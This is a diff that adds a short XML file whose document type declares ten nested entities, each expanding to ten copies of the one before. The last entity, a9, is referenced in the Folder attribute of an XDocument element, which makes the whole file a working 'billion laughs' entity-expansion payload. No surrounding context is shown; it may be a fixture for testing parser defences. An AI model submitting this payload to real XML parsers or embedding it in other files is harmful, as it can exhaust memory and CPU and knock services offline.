@@ -1,0 +1,3 @@
+<?xml version="1.0"?>
+<!DOCTYPE XDocument [<!ENTITY a0 "AAAAAAAAAA"><!ENTITY a1 "&a0;&a0;&a0;&a0;&a0;&a0;&a0;&a0;&a0;&a0;"><!ENTITY a2 "&a1;&a1;&a1;&a1;&a1;&a1;&a1;&a1;&a1;&a1;"><!ENTITY a3 "&a2;&a2;&a2;&a2;&a2;&a2;&a2;&a2;&a2;&a2;"><!ENTITY a4 "&a3;&a3;&a3;&a3;&a3;&a3;&a3;&a3;&a3;&a3;"><!ENTITY a5 "&a4;&a4;&a4;&a4;&a4;&a4;&a4;&a4;&a4;&a4;"><!ENTITY a6 "&a5;&a5;&a5;&a5;&a5;&a5;&a5;&a5;&a5;&a5;"><!ENTITY a7 "&a6;&a6;&a6;&a6;&a6;&a6;&a6;&a6;&a6;&a6;"><!ENTITY a8 "&a7;&a7;&a7;&a7;&a7;&a7;&a7;&a7;&a7;&a7;"><!ENTITY a9 "&a8;&a8;&a8;&a8;&a8;&a8;&a8;&a8;&a8;&a8;">]>
+<XDocument Version="1" Folder="&a9;"/>
